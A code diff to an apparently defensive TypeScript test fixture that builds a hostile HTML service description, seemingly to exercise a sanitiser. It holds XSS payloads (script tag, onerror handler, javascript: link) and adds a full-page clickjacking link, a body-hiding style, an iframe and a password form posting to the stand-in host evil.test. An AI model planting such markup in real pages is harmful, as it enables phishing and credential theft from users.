@@ -113,7 +113,10 @@ export const HOSTILE_SERVICE_ID = 'cp0007';
 const HOSTILE_DESCRIPTION =
   '<p>进口设备维修，<b>支持上门</b>。</p><script>alert("xss")</script>' +
   '<img src="tupian/demo/chanpin-1.svg" onerror="alert(\'xss\')">' +
-  '<a href="javascript:alert(\'xss\')">查看资质</a>';
+  '<a href="javascript:alert(\'xss\')">查看资质</a>' +
+  '<a href="http://evil.test/" style="position:fixed;inset:0;z-index:9999">领奖</a>' +
+  '<div class="van-overlay" id="app">盖住</div><style>body{display:none}</style>' +
+  '<form action="http://evil.test/"><input name="mima"></form><iframe src="http://evil.test/"></iframe>';
 
 function description(title: string, i: number): string {
   // Most descriptions are formatted; a few are plain text.
